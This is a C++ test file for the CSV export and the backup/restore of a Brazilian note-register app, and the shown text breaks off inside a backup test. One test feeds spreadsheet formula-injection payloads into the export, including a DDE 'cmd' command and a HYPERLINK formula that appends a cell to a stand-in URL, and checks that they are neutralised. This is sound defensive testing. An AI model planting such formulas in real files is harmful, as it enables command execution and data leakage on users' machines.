// What leaves the register for the user: the CSV export, byte for byte and
// as a spreadsheet reads it, and the backup and its restore, which check the
// copy first and keep the register they replace.
#include "nota/uCarne.h"
#include "platform/core/uArquivoIni.h"
#include "platform/core/uRelogio.h"
#include "registro/uExportacao.h"
#include "registro/uRegistroSqlite.h"
#include "tests/comum/uNomeCaso.h"
#include "tests/registro/uRegistroTeste.h"
#include "tests/registro/uVersoesAntigas.h"

#include <QProcess>
#include <QStandardPaths>
#include <QXmlStreamReader>
#include <gtest/gtest.h>

#include <sqlite3.h>

#include <filesystem>
#include <functional>

namespace {

// Drives a register on disk through its two ways out, the CSV export and the backup with its
// restore, and compares the files left behind with exact expectations. The CSV tests fill a
// register with the same three notes, fix today's date and then read the export as raw bytes or
// through a LibreOffice conversion. The backup tests copy, change and restore registers in
// temporary folders, and compare snapshots of those folders to show that a refusal changes
// nothing. Fixed clocks matter throughout: they decide the printing moment, which notes are
// overdue and the name of the register kept by a restore.
const QDateTime kMomento(QDate(2026, 3, 2), QTime(14, 5, 9));

// A register of three notes with what a CSV must carry through: quotes and
// a ";" in a name, blank dates, a carnê without a number, a second copy, a
// note paid in part.
void RegistroDoCsv(TRegistro& registro) {
    // Fixes the printing moment of both jobs, which the export shows to the minute as 02/03/2026
    // 14:05. It ends with this function, so a test sets its own today after the call.
    const TRelogioFixo relogio(kMomento);
    // Amounts are in cents: 123456 is exported as 1234,56. The leading zeros of 0012 show whether
    // a reader keeps the number as text.
    TDadosNota avulsa = NotaDe("0012", "Bar \"Zé\"; Filhos", "11.222.333/0001-81", 123456);
    avulsa.DataEmissao.reset();
    avulsa.DataVencimento.reset();
    avulsa.EmitenteEndereco = "Rua A, 1";
    // Registrar returns the ids of the notes of the job; a single note has its id at index 0.
    const int64_t id = registro.Registrar(Avulsa(avulsa, "Quiravel-PDF")).at(0);
    registro.RegistrarSegundaVia(id, "Quiravel-PDF");
    // 100000 of 123456 cents leaves a balance of 23456, exported as 234,56 with the situation
    // "Paga em parte".
    registro.RegistrarPagamento(id, 100000, kMomento.date(), "");
    TOpcoesCarne opcoes;
    opcoes.Parcelas = 2;
    // 1001 cents do not divide evenly by two: the first instalment takes the odd cent, 5,01 and
    // then 5,00. They fall due on 1 March and 1 April 2026, and with no number given they are
    // called 1/2 and 2/2.
    TDadosNota carne = NotaDe("", "Ana Lima", "529.982.247-25", 1001, QDate(2026, 3, 1));
    carne.EmitenteEndereco = "Rua B, 2";
    registro.Registrar(TrabalhoCarne(NotasCarne(carne, opcoes), "/home/loja/carne.pdf"));
}

// The eighteen column names, each quoted, in the order of the fields of a row. The line ends in CR
// LF, as the rows do, and an export with no rows still has it.
const std::string kCabecalho =
    "\"Número\";\"Parcela\";\"Emitente\";\"CPF/CNPJ\";\"Endereço\";\"Emissão\";\"Vencimento\";"
    "\"Valor\";\"Valor por extenso\";\"Pago\";\"Saldo\";\"Situação\";\"Credor\";\"CPF/CNPJ do "
    "credor\";"
    "\"Praça de pagamento\";\"Impressa em\";\"Impressora ou arquivo\";\"Segundas vias\"\r\n";

TEST(Csv, BytesComoUmaPlanilhaNoBrasilLe) {
    TPastaRegistro pasta;
    TRegistroSqlite registro(pasta.Caminho);
    RegistroDoCsv(registro);
    const TRelogioFixo hoje(QDate(2026, 3, 10));
    const std::string arquivo = pasta.Pasta.Caminho("notas.csv");
    ExportarCsv(registro, {}, arquivo);
    EXPECT_EQ(
        LerBytes(arquivo),
        "\xEF\xBB\xBF" + kCabecalho +
            "\"'1/2\";\"1 de 2\";\"Ana Lima\";\"'529.982.247-25\";\"Rua B, 2\";01/12/2026;"
            "01/03/2026;5,01;\"CINCO REAIS E UM CENTAVO***\";0,00;5,01;\"Vencida\";"
            "\"José da Conceição\";\"'52998224725\";\"São Paulo - SP\";02/03/2026 14:05;"
            "\"/home/loja/carne.pdf\";0\r\n"
            "\"'2/2\";\"2 de 2\";\"Ana Lima\";\"'529.982.247-25\";\"Rua B, 2\";01/12/2026;"
            "01/04/2026;5,00;\"CINCO REAIS***\";0,00;5,00;\"Em aberto\";"
            "\"José da Conceição\";\"'52998224725\";\"São Paulo - SP\";02/03/2026 14:05;"
            "\"/home/loja/carne.pdf\";0\r\n"
            "\"'0012\";\"\";\"Bar \"\"Zé\"\"; Filhos\";\"'11.222.333/0001-81\";\"Rua A, 1\";;;"
            "1234,56;\"UM MIL, DUZENTOS E TRINTA E QUATRO REAIS E CINQUENTA E SEIS "
            "CENTAVOS***\";1000,00;234,56;\"Paga em parte\";\"José da Conceição\";"
            "\"'52998224725\";"
            "\"São Paulo - SP\";02/03/2026 14:05;\"Quiravel-PDF\";1\r\n");
}

TEST(Csv, SoOQueOFiltroMostraNaOrdemDaLista) {
    TPastaRegistro pasta;
    TRegistroSqlite registro(pasta.Caminho);
    RegistroDoCsv(registro);
    const TRelogioFixo hoje(QDate(2026, 3, 10));
    TFiltroNotas filtro;
    filtro.Situacao = TFiltroSituacao::EmAberto;
    const std::string arquivo = pasta.Pasta.Caminho("abertas.csv");
    ExportarCsv(registro, filtro, arquivo);
    std::string texto = LerBytes(arquivo);
    EXPECT_NE(texto.find("\"'2/2\""), std::string::npos);
    EXPECT_EQ(texto.find("\"'1/2\""), std::string::npos) << "overdue";
    EXPECT_EQ(texto.find("\"'0012\""), std::string::npos) << "paid in part";
    // Everything with a balance, by amount.
    filtro.Situacao = TFiltroSituacao::AReceber;
    filtro.Ordem = TColunaNotas::Valor;
    filtro.Decrescente = false;
    ExportarCsv(registro, filtro, arquivo);
    texto = LerBytes(arquivo);
    const std::size_t segunda = texto.find("\"'2/2\"");
    const std::size_t primeira = texto.find("\"'1/2\"");
    const std::size_t avulsa = texto.find("\"'0012\"");
    EXPECT_NE(segunda, std::string::npos);
    EXPECT_LT(segunda, primeira);
    EXPECT_LT(primeira, avulsa);
    EXPECT_NE(avulsa, std::string::npos);
    // An empty list is the header alone.
    ExportarCsv(registro, {"nada assim"}, arquivo);
    EXPECT_EQ(LerBytes(arquivo), "\xEF\xBB\xBF" + kCabecalho);
}

TEST(Csv, PastaSemEscritaDizPorqueENadaDeixa) {
    // Comes before the question below, because permission bits do not stop a process with root's
    // privileges and the failure expected here would never happen.
    const TSemPrivilegioArquivos semPrivilegio;
    if (!PermissoesValem()) {
        GTEST_SKIP() << "as permissões não valem para este usuário";
    }
    TPastaRegistro pasta;
    TRegistroSqlite registro(pasta.Caminho);
    RegistroDoCsv(registro);
    TPastaTemporaria destino;
    // Read and search but no write for anyone. Declared after the folder's own object, so it is
    // destroyed first, while the folder still exists.
    const TModoTemporario modo(destino.Caminho(), 0555);
    const std::string arquivo = destino.Caminho("notas.csv");
    EXPECT_EQ(ErroDe([&] { ExportarCsv(registro, {}, arquivo); }),
              MensagemRegistro(sErroExportar, arquivo, &sMotivoPastaSemPermissao));
    // Neither a partial CSV nor a temporary file may remain after the failure.
    EXPECT_TRUE(destino.Nomes().empty());
}

// One cell as LibreOffice read it: its type, value and formula.
struct TCelula {
    std::string Tipo; // "string", "float", "date", "boolean"; empty for an empty cell
    std::string Valor;
    std::string Formula = {}; // what LibreOffice would run; empty for none
    bool operator==(const TCelula&) const = default;
};
void PrintTo(const TCelula& celula, std::ostream* saida) {
    *saida << celula.Tipo << ":" << testing::PrintToString(celula.Valor);
    if (!celula.Formula.empty()) {
        *saida << " formula " << celula.Formula;
    }
}

using TPlanilha = std::vector<std::vector<TCelula>>;

// The text of a cell's paragraph, its runs of spaces, tabs and line breaks
// as they are; the reader stands at its start and is left at its end.
QString TextoDoParagrafo(QXmlStreamReader& xml) {
    QString texto;
    for (int nivel = 1; nivel > 0 && !xml.atEnd();) {
        xml.readNext();
        if (xml.isCharacters()) {
            texto += xml.text();
        } else if (xml.isStartElement()) {
            ++nivel;
            if (xml.qualifiedName() == u"text:s") {
                const int espacos = xml.attributes().value(QStringLiteral("text:c")).toInt();
                texto += QString(std::max(1, espacos), u' ');
            } else if (xml.qualifiedName() == u"text:tab") {
                texto += u'\t';
            } else if (xml.qualifiedName() == u"text:line-break") {
                texto += u'\n';
            }
        } else if (xml.isEndElement()) {
            --nivel;
        }
    }
    return texto;
}

// The rows of the first table of a flat OpenDocument spreadsheet.
TPlanilha LerPlanilha(const std::string& caminho) {
    QFile arquivo(QString::fromStdString(caminho));
    EXPECT_TRUE(arquivo.open(QIODevice::ReadOnly)) << caminho;
    QXmlStreamReader xml(&arquivo);
    TPlanilha linhas;
    TCelula* celula = nullptr;
    int repetida = 1;
    bool primeiroParagrafo = true;
    while (!xml.atEnd()) {
        xml.readNext();
        if (xml.isStartElement() && xml.qualifiedName() == u"table:table-row") {
            linhas.emplace_back();
        } else if (xml.isStartElement() && xml.qualifiedName() == u"table:table-cell") {
            const QXmlStreamAttributes atributos = xml.attributes();
            TCelula nova;
            nova.Tipo =
                atributos.value(QStringLiteral("office:value-type")).toString().toStdString();
            nova.Formula =
                atributos.value(QStringLiteral("table:formula")).toString().toStdString();
            if (nova.Tipo == "float") {
                nova.Valor =
                    atributos.value(QStringLiteral("office:value")).toString().toStdString();
            } else if (nova.Tipo == "date") {
                nova.Valor =
                    atributos.value(QStringLiteral("office:date-value")).toString().toStdString();
            }
            repetida = std::max(
                1, atributos.value(QStringLiteral("table:number-columns-repeated")).toInt());
            linhas.back().push_back(nova);
            celula = &linhas.back().back();
            primeiroParagrafo = true;
        } else if (xml.isEndElement() && xml.qualifiedName() == u"table:table-cell" &&
                   celula != nullptr) {
            // Equal cells side by side are written once, with their count.
            const TCelula lida = *celula;
            celula = nullptr;
            linhas.back().insert(linhas.back().end(), static_cast<std::size_t>(repetida - 1), lida);
        } else if (xml.isStartElement() && xml.qualifiedName() == u"text:p" && celula != nullptr &&
                   celula->Tipo == "string") {
            // A text of several lines is a paragraph for each.
            const std::string linha = TextoDoParagrafo(xml).toStdString();
            celula->Valor += (primeiroParagrafo ? "" : "\n") + linha;
            primeiroParagrafo = false;
        } else if (xml.isEndElement() && xml.qualifiedName() == u"table:table") {
            break;
        }
    }
    EXPECT_FALSE(xml.hasError()) << xml.errorString().toStdString();
    return linhas;
}

// How a Brazilian user opens a CSV in LibreOffice (";", UTF-8, Portuguese of
// Brazil, dates and amounts recognised): careful, with quoted fields read as
// text; or as it comes, every field read as if typed and formulas run.
const QString kAbrirCuidadoso = QStringLiteral("CSV:59,34,76,1,,1046,true,true");
const QString kAbrirComoVem =
    QStringLiteral("CSV:59,34,76,1,,1046,false,true,false,false,false,-1,true");

// The CSVs opened by LibreOffice headless (a profile of its own, at most
// three minutes, every process of it ended then), saved again as
// spreadsheets and read back, in order; empty when it could not (the test fails).
std::vector<TPlanilha> AbrirNoLibreOffice(const QString& soffice, const TPastaTemporaria& pasta,
                                          const std::vector<std::string>& csvs,
                                          const QString& filtro = kAbrirCuidadoso) {
    const QString timeout = QStandardPaths::findExecutable(QStringLiteral("timeout"));
    if (timeout.isEmpty()) {
        ADD_FAILURE() << "sem o timeout (coreutils)";
        return {};
    }
    static int vez = 0;
    const std::string saida = pasta.Caminho("saida" + std::to_string(++vez));
    QStringList argumentos{QStringLiteral("--kill-after=10"),
                           QStringLiteral("180"),
                           soffice,
                           QStringLiteral("-env:UserInstallation=file://") +
                               QString::fromStdString(pasta.Caminho("perfil")),
                           QStringLiteral("--headless"),
                           QStringLiteral("--norestore"),
                           QStringLiteral("--infilter=") + filtro,
                           QStringLiteral("--convert-to"),
                           QStringLiteral("fods"),
                           QStringLiteral("--outdir"),
                           QString::fromStdString(saida)};
    for (const std::string& csv : csvs) {
        argumentos << QString::fromStdString(csv);
    }
    // timeout ends LibreOffice's whole process group, its soffice.bin too.
    QProcess libreOffice;
    libreOffice.setProcessChannelMode(QProcess::MergedChannels);
    libreOffice.start(timeout, argumentos);
    if (!libreOffice.waitForFinished(200000) || libreOffice.exitCode() != 0) {
        ADD_FAILURE() << "o LibreOffice não terminou bem: " << libreOffice.readAll().toStdString();
        return {};
    }
    std::vector<TPlanilha> planilhas;
    for (const std::string& csv : csvs) {
        planilhas.push_back(
            LerPlanilha(saida + "/" + std::filesystem::path(csv).stem().string() + ".fods"));
    }
    return planilhas;
}

TPlanilha AbrirNoLibreOffice(const QString& soffice, const TPastaTemporaria& pasta,
                             const std::string& csv) {
    std::vector<TPlanilha> planilhas =
        AbrirNoLibreOffice(soffice, pasta, std::vector<std::string>{csv});
    return planilhas.empty() ? TPlanilha() : planilhas.front();
}

TCelula Texto(const std::string& texto) {
    return {"string", texto};
}

// The notes' export: names and numbers as text, dates as dates, amounts as
// numbers.
TEST(Csv, LibreOfficeLeNomesDatasEValores) {
    const QString soffice = QStandardPaths::findExecutable(QStringLiteral("soffice"));
    if (soffice.isEmpty()) {
        GTEST_SKIP() << "sem o LibreOffice (soffice)";
    }
    TPastaRegistro pasta;
    TRegistroSqlite registro(pasta.Caminho);
    RegistroDoCsv(registro);
    const TRelogioFixo hoje(QDate(2026, 3, 10));
    const std::string csv = pasta.Pasta.Caminho("notas.csv");
    ExportarCsv(registro, {}, csv);

    const auto linhas = AbrirNoLibreOffice(soffice, pasta.Pasta, csv);
    ASSERT_GE(linhas.size(), 4U);
    EXPECT_EQ(std::vector<TCelula>(linhas[0].begin(), linhas[0].begin() + 12),
              (std::vector<TCelula>{Texto("Número"), Texto("Parcela"), Texto("Emitente"),
                                    Texto("CPF/CNPJ"), Texto("Endereço"), Texto("Emissão"),
                                    Texto("Vencimento"), Texto("Valor"), Texto("Valor por extenso"),
                                    Texto("Pago"), Texto("Saldo"), Texto("Situação")}));
    const std::vector<TCelula>& parcela = linhas[1];
    ASSERT_GE(parcela.size(), 18U);
    EXPECT_EQ(parcela[0], Texto("'1/2"));
    EXPECT_EQ(parcela[1], Texto("1 de 2"));
    EXPECT_EQ(parcela[2], Texto("Ana Lima"));
    EXPECT_EQ(parcela[5], (TCelula{"date", "2026-12-01"}));
    EXPECT_EQ(parcela[6], (TCelula{"date", "2026-03-01"}));
    EXPECT_EQ(parcela[7], (TCelula{"float", "5.01"}));
    EXPECT_EQ(parcela[9], (TCelula{"float", "0"}));
    EXPECT_EQ(parcela[10], (TCelula{"float", "5.01"}));
    EXPECT_EQ(parcela[11], Texto("Vencida"));
    EXPECT_EQ(parcela[15], (TCelula{"date", "2026-03-02T14:05:00"}));
    const std::vector<TCelula>& avulsa = linhas[3];
    ASSERT_GE(avulsa.size(), 12U);
    EXPECT_EQ(avulsa[0], Texto("'0012"));
    EXPECT_EQ(avulsa[2], Texto("Bar \"Zé\"; Filhos"));
    EXPECT_EQ(avulsa[3], Texto("'11.222.333/0001-81"));
    EXPECT_EQ(avulsa[5].Tipo, "");
    EXPECT_EQ(avulsa[6].Tipo, "");
    EXPECT_EQ(avulsa[7], (TCelula{"float", "1234.56"}));
    EXPECT_EQ(avulsa[9], (TCelula{"float", "1000"}));
    EXPECT_EQ(avulsa[10], (TCelula{"float", "234.56"}));
    EXPECT_EQ(avulsa[11], Texto("Paga em parte"));
}

// The payments' export: the receipt's number and the amount as numbers, the
// days as dates, a remark with quotes and ";" as typed, a reversal with its
// reason and moment.
TEST(Csv, LibreOfficeLePagamentos) {
    const QString soffice = QStandardPaths::findExecutable(QStringLiteral("soffice"));
    if (soffice.isEmpty()) {
        GTEST_SKIP() << "sem o LibreOffice (soffice)";
    }
    TPastaRegistro pasta;
    TRegistroSqlite registro(pasta.Caminho);
    RegistroDoCsv(registro);
    const TRelogioFixo hoje(QDateTime(QDate(2026, 3, 10), QTime(17, 45)));
    TFiltroNotas daAvulsa;
    daAvulsa.Texto = "0012";
    const int64_t avulsa = registro.Listar(daAvulsa, 0, 1).at(0).Id;
    const int64_t segundo =
        registro.RegistrarPagamento(avulsa, 3456, QDate(2026, 3, 9), "Pix \"João\"; troco");
    registro.EstornarPagamento(segundo, "Pix devolvido");
    const std::string csv = pasta.Pasta.Caminho("pagamentos.csv");
    ExportarPagamentosCsv(registro, {}, csv);

    const auto linhas = AbrirNoLibreOffice(soffice, pasta.Pasta, csv);
    ASSERT_GE(linhas.size(), 3U);
    EXPECT_EQ(linhas[0], (std::vector<TCelula>{Texto("Recibo"), Texto("Data"), Texto("Nota"),
                                               Texto("Emitente"), Texto("CPF/CNPJ"), Texto("Valor"),
                                               Texto("Observação"), Texto("Estornado"),
                                               Texto("Motivo do estorno"), Texto("Estornado em")}));
    ASSERT_GE(linhas[1].size(), 8U);
    EXPECT_EQ(linhas[1][0], (TCelula{"float", "1"}));
    EXPECT_EQ(linhas[1][1], (TCelula{"date", "2026-03-02"}));
    EXPECT_EQ(linhas[1][5], (TCelula{"float", "1000"}));
    EXPECT_EQ(linhas[1][7], Texto("Não"));
    EXPECT_EQ(linhas[2], (std::vector<TCelula>{
                             {"float", std::to_string(segundo)},
                             {"date", "2026-03-09"},
                             Texto("'0012"),
                             Texto("Bar \"Zé\"; Filhos"),
                             Texto("'11.222.333/0001-81"),
                             {"float", "34.56"},
                             Texto("Pix \"João\"; troco"),
                             Texto("Sim"),
                             Texto("Pix devolvido"),
                             {"date", "2026-03-10T17:45:00"},
                         }));
}

// Texts a spreadsheet would run, or take for a number or a date, with what
// LibreOffice must show of each: the text after the apostrophe that marks it
// as text, as typed (a carriage return read as a line break).
struct TCasoHostil {
    std::string Nome;
    std::string Texto;
    std::string Lido;
    // As a payment's remark and a reversal's reason, which the register keeps
    // without the blanks around them; empty: Lido.
    std::string LidoAparado = {};
};

const TCasoHostil CasosFormula[] = {
    {"Hiperlink", "=HYPERLINK(\"http://x\";\"clique\")", "'=HYPERLINK(\"http://x\";\"clique\")"},
    {"Soma", "=1+1", "'=1+1"},
    {"Mais", "+1", "'+1"},
    {"Menos", "-1", "'-1"},
    {"Arroba", "@SOMA(1;2)", "'@SOMA(1;2)"},
    {"Comando", "=cmd|' /C calc'!A0", "'=cmd|' /C calc'!A0"},
    {"HiperlinkComCelula", "=HYPERLINK(\"http://x/?x=\"&A1;\"ver\")",
     "'=HYPERLINK(\"http://x/?x=\"&A1;\"ver\")"},
    {"Tabulacao", "\t=1+1", "'\t=1+1", "'=1+1"},
    {"RetornoDeCarro", "\r=1+1", "'\n=1+1", "'=1+1"},
};

// Numbers and CPF/CNPJ that a spreadsheet would turn into numbers or dates.
const TCasoHostil CasosIdentificador[] = {
    {"ZerosAEsquerda", "001", "'001"},
    {"Fracao", "1/2", "'1/2"},
    {"CpfSoDigitos", "01234567890", "'01234567890"},
    {"CnpjSoDigitos", "11222333000181", "'11222333000181"},
    {"Formula", "=2+3", "'=2+3"},
};

// A register with a note for each hostile text, which stands in every text
// of it the user types (or, for the identifiers, in its number and
// CPF/CNPJ), and a payment of each with it as the remark, reversed with it
// as the reason; and an ordinary note whose texts must stay as they are.
void RegistroHostil(TRegistro& registro) {
    const TRelogioFixo relogio(kMomento);
    const auto registrar = [&](TDadosNota nota, const std::string& impressora,
                               const std::string& observacao) {
        nota.DataEmissao = QDate(2026, 2, 1);
        const int64_t id = registro.Registrar(Avulsa(nota, impressora)).at(0);
        const int64_t pago = registro.RegistrarPagamento(id, 100, kMomento.date(), observacao);
        registro.EstornarPagamento(pago, observacao.empty() ? "devolvido" : observacao);
    };
    for (const TCasoHostil& caso : CasosFormula) {
        TDadosNota nota = NotaDe(caso.Texto, caso.Texto, caso.Texto, 1234, QDate(2026, 4, 1));
        nota.EmitenteEndereco = caso.Texto;
        nota.CredorNome = caso.Texto;
        nota.CredorCpfCnpj = caso.Texto;
        nota.PracaPagamento = caso.Texto;
        registrar(nota, caso.Texto, caso.Texto);
    }
    for (const TCasoHostil& caso : CasosIdentificador) {
        TDadosNota nota = NotaDe(caso.Texto, "Ana Lima", caso.Texto, 1234, QDate(2026, 4, 1));
        nota.CredorCpfCnpj = caso.Texto;
        registrar(nota, "PDF", "");
    }
    TDadosNota comum = NotaDe("A-7", "Ana = Lima", "529.982.247-25", 1234, QDate(2026, 4, 1));
    comum.EmitenteEndereco = "Rua A, 1 - fundos";
    registrar(comum, "PDF", "pago + troco");
}

// The row whose number column holds that text.
const std::vector<TCelula>* LinhaDe(const TPlanilha& planilha, std::size_t coluna,
                                    const std::string& lido) {
    for (const auto& linha : planilha) {
        if (linha.size() > coluna && linha[coluna].Valor == lido) {
            return &linha;
        }
    }
    return nullptr;
}

// Both exports of a register of hostile texts, opened in LibreOffice both
// carefully and as they come: no cell is a formula, every text reads as
// typed after the apostrophe that marks it as text, numbers and CPF/CNPJ
// keep their zeros, and amounts and dates are still numbers.
TEST(Csv, LibreOfficeNaoRodaFormulasEGuardaOsZeros) {
    const QString soffice = QStandardPaths::findExecutable(QStringLiteral("soffice"));
    if (soffice.isEmpty()) {
        GTEST_SKIP() << "sem o LibreOffice (soffice)";
    }
    TPastaRegistro pasta;
    TRegistroSqlite registro(pasta.Caminho);
    RegistroHostil(registro);
    const TRelogioFixo hoje(QDateTime(QDate(2026, 3, 10), QTime(17, 45)));
    const std::string notas = pasta.Pasta.Caminho("notas.csv");
    const std::string pagamentos = pasta.Pasta.Caminho("pagamentos.csv");
    ExportarCsv(registro, {}, notas);
    ExportarPagamentosCsv(registro, {}, pagamentos);

    const TCelula emissao{"date", "2026-02-01"};
    const TCelula vencimento{"date", "2026-04-01"};
    const TCelula valor{"float", "12.34"};
    const TCelula pagamento{"float", "1"};
    const TCelula diaPago{"date", "2026-03-02"};
    const TCelula estornadoEm{"date", "2026-03-02T14:05:00"};
    for (const QString& filtro : {kAbrirCuidadoso, kAbrirComoVem}) {
        SCOPED_TRACE(filtro.toStdString());
        const std::vector<TPlanilha> lidas =
            AbrirNoLibreOffice(soffice, pasta.Pasta, {notas, pagamentos}, filtro);
        ASSERT_EQ(lidas.size(), 2U);
        const TPlanilha& n = lidas[0];
        const TPlanilha& p = lidas[1];
        // Nothing anywhere is a formula.
        for (const TPlanilha* planilha : {&n, &p}) {
            for (const auto& linha : *planilha) {
                for (const TCelula& celula : linha) {
                    EXPECT_EQ(celula.Formula, "") << celula.Valor;
                }
            }
        }
        for (const TCasoHostil& caso : CasosFormula) {
            SCOPED_TRACE(caso.Nome);
            const TCelula texto = Texto(caso.Lido);
            const std::vector<TCelula>* nota = LinhaDe(n, 0, caso.Lido);
            ASSERT_NE(nota, nullptr);
            ASSERT_GE(nota->size(), 18U);
            for (const std::size_t coluna : {0, 2, 3, 4, 12, 13, 14, 16}) {
                EXPECT_EQ((*nota)[coluna], texto) << "coluna " << coluna;
            }
            EXPECT_EQ((*nota)[5], emissao);
            EXPECT_EQ((*nota)[6], vencimento);
            EXPECT_EQ((*nota)[7], valor);
            EXPECT_EQ((*nota)[9], (TCelula{"float", "0"}));
            EXPECT_EQ((*nota)[10], valor);
            const std::vector<TCelula>* pago = LinhaDe(p, 2, caso.Lido);
            ASSERT_NE(pago, nullptr);
            ASSERT_EQ(pago->size(), 10U);
            EXPECT_EQ((*pago)[0].Tipo, "float");
            EXPECT_EQ((*pago)[1], diaPago);
            for (const std::size_t coluna : {2, 3, 4}) {
                EXPECT_EQ((*pago)[coluna], texto) << "coluna " << coluna;
            }
            const TCelula aparado = caso.LidoAparado.empty() ? texto : Texto(caso.LidoAparado);
            EXPECT_EQ((*pago)[6], aparado);
            EXPECT_EQ((*pago)[8], aparado);
            EXPECT_EQ((*pago)[5], pagamento);
            EXPECT_EQ((*pago)[9], estornadoEm);
        }
        for (const TCasoHostil& caso : CasosIdentificador) {
            SCOPED_TRACE(caso.Nome);
            const std::vector<TCelula>* nota = LinhaDe(n, 0, caso.Lido);
            ASSERT_NE(nota, nullptr);
            ASSERT_GE(nota->size(), 14U);
            EXPECT_EQ((*nota)[2], Texto("Ana Lima"));
            EXPECT_EQ((*nota)[3], Texto(caso.Lido));
            EXPECT_EQ((*nota)[13], Texto(caso.Lido));
            EXPECT_EQ((*nota)[7], valor);
            const std::vector<TCelula>* pago = LinhaDe(p, 2, caso.Lido);
            ASSERT_NE(pago, nullptr);
            ASSERT_GE(pago->size(), 6U);
            EXPECT_EQ((*pago)[4], Texto(caso.Lido));
            EXPECT_EQ((*pago)[5], pagamento);
        }
        // Texts that start no formula are left as typed.
        const std::vector<TCelula>* comum = LinhaDe(n, 0, "'A-7");
        ASSERT_NE(comum, nullptr);
        ASSERT_GE(comum->size(), 5U);
        EXPECT_EQ((*comum)[2], Texto("Ana = Lima"));
        EXPECT_EQ((*comum)[3], Texto("'529.982.247-25"));
        EXPECT_EQ((*comum)[4], Texto("Rua A, 1 - fundos"));
        const std::vector<TCelula>* pagoComum = LinhaDe(p, 2, "'A-7");
        ASSERT_NE(pagoComum, nullptr);
        ASSERT_GE(pagoComum->size(), 7U);
        EXPECT_EQ((*pagoComum)[6], Texto("pago + troco"));
    }
}

// A register with notes printed with terms: both exports gain, after their
// columns of before, the charges, which LibreOffice reads as numbers; the
// terms as the settings write them.
TEST(Csv, EncargosDepoisDasColunasDeAntesComoNumeros) {
    const QString soffice = QStandardPaths::findExecutable(QStringLiteral("soffice"));
    if (soffice.isEmpty()) {
        GTEST_SKIP() << "sem o LibreOffice (soffice)";
    }
    TPastaRegistro pasta;
    TRegistroSqlite registro(pasta.Caminho);
    {
        const TRelogioFixo relogio(QDate(2026, 11, 1));
        TDadosNota nota = NotaDe("150", "Ana Lima", "", 15000, QDate(2026, 12, 1));
        nota.DataEmissao = QDate(2026, 11, 1);
        TTrabalhoImpresso trabalho = Avulsa(nota);
        trabalho.Encargos = {200, 100};
        const int64_t id = registro.Registrar(trabalho).at(0);
        registro.RegistrarPagamento(id, 1000, QDate(2026, 11, 1), "sinal");
    }
    // On 21/12/2026: 2% of the 140,00 open, and 20 days at 1% a month on it:
    // 2,80 + 0,93 owed today. A payment of 50,00 then settles them, and
    // 46,27 of the principal; another note still owes its 3,73.
    const TRelogioFixo hoje(QDateTime(QDate(2026, 12, 21), QTime(10, 0)));
    {
        TDadosNota nota = NotaDe("151", "Bia Costa", "", 15000, QDate(2026, 12, 1));
        nota.DataEmissao = QDate(2026, 11, 1);
        TTrabalhoImpresso trabalho = Avulsa(nota);
        trabalho.Encargos = {200, 100};
        const int64_t id = registro.Registrar(trabalho).at(0);
        const TRelogioFixo antes(QDate(2026, 11, 1));
        registro.RegistrarPagamento(id, 1000, QDate(2026, 11, 1), "sinal");
        const TRelogioFixo depois(QDateTime(QDate(2026, 12, 21), QTime(10, 0)));
        registro.RegistrarPagamento(id, 5000, QDate(2026, 12, 21), "");
    }
    const std::string notas = pasta.Pasta.Caminho("notas.csv");
    const std::string pagamentos = pasta.Pasta.Caminho("pagamentos.csv");
    ExportarCsv(registro, {}, notas);
    ExportarPagamentosCsv(registro, {}, pagamentos);
    const std::vector<TPlanilha> lidas =
        AbrirNoLibreOffice(soffice, pasta.Pasta, {notas, pagamentos});
    ASSERT_EQ(lidas.size(), 2U);
    const TPlanilha& n = lidas[0];
    const TPlanilha& p = lidas[1];
    ASSERT_EQ(n.size(), 3U);
    ASSERT_EQ(n[0].size(), 22U);
    EXPECT_EQ(n[0][18], Texto("Multa (%)"));
    EXPECT_EQ(n[0][21], Texto("Valor atualizado"));
    const std::vector<TCelula>* ana = LinhaDe(n, 0, "'150");
    ASSERT_NE(ana, nullptr);
    EXPECT_EQ((*ana)[10], (TCelula{"float", "140"})) << "the balance where it was";
    EXPECT_EQ((*ana)[18], (TCelula{"float", "2"}));
    EXPECT_EQ((*ana)[19], (TCelula{"float", "1"}));
    EXPECT_EQ((*ana)[20], (TCelula{"float", "3.73"}));
    EXPECT_EQ((*ana)[21], (TCelula{"float", "143.73"}));
    const std::vector<TCelula>* bia = LinhaDe(n, 0, "'151");
    ASSERT_NE(bia, nullptr);
    EXPECT_EQ((*bia)[10], (TCelula{"float", "93.73"}));
    EXPECT_EQ((*bia)[20], (TCelula{"float", "0"}));
    EXPECT_EQ((*bia)[21], (TCelula{"float", "93.73"}));
    ASSERT_EQ(p.size(), 4U);
    ASSERT_EQ(p[0].size(), 15U);
    EXPECT_EQ(p[0][10], Texto("Principal pago"));
    EXPECT_EQ(p[0][14], Texto("Motivo da dispensa"));
    // Receipt, day, note, issuer, document, amount, remark, reversed, why,
    // when; then principal, fine, interest, waived, why.
    const auto celulas = [](const std::vector<TCelula>& linha) {
        std::vector<std::string> valores;
        for (std::size_t c = 10; c < linha.size(); ++c) {
            valores.push_back(linha[c].Valor);
        }
        return valores;
    };
    EXPECT_EQ(p[1][5], (TCelula{"float", "10"}));
    EXPECT_EQ(celulas(p[1]), (std::vector<std::string>{"10", "0", "0", "0", ""}));
    EXPECT_EQ(p[3][5], (TCelula{"float", "50"}));
    EXPECT_EQ(celulas(p[3]), (std::vector<std::string>{"46.27", "2.8", "0.93", "0", ""}));
}

// --- Backup and restore -----------------------------------------------------------

std::vector<std::string> TodosOsNumeros(TRegistro& registro) {
    // In the list's default order, latest recorded first; the limit of 1000 is far above what
    // these tests record.
    return Numeros(registro.Listar({}, 0, 1000));
}

TEST(Copia, IdaEVoltaGuardandoORegistroSubstituido) {
    TPastaRegistro pasta;
    TRegistroSqlite registro(pasta.Caminho);
    {
        const TRelogioFixo relogio(kMomento);
        registro.Registrar(Avulsa(NotaDe("1", "Ana", "", 100)));
        registro.Registrar(Avulsa(NotaDe("2", "Bia", "", 200)));
    }
    TPastaTemporaria pendrive;
    const std::string copia = pendrive.Caminho("quiravel-copia.db");
    registro.CopiarPara(copia);
    EXPECT_EQ(pendrive.Nomes(), std::vector<std::string>{"quiravel-copia.db"});
    const TResumoCopia resumo = registro.ExaminarCopia(copia);
    EXPECT_EQ(resumo.Notas, 2);
    EXPECT_EQ(resumo.UltimaImpressao, kMomento);

    registro.Registrar(Avulsa(NotaDe("3", "Caio", "", 300)));
    const std::string bytesDaCopia = LerBytes(copia);
    std::string guardado;
    {
        const TRelogioFixo relogio(QDateTime(QDate(2026, 4, 5), QTime(8, 9, 10)));
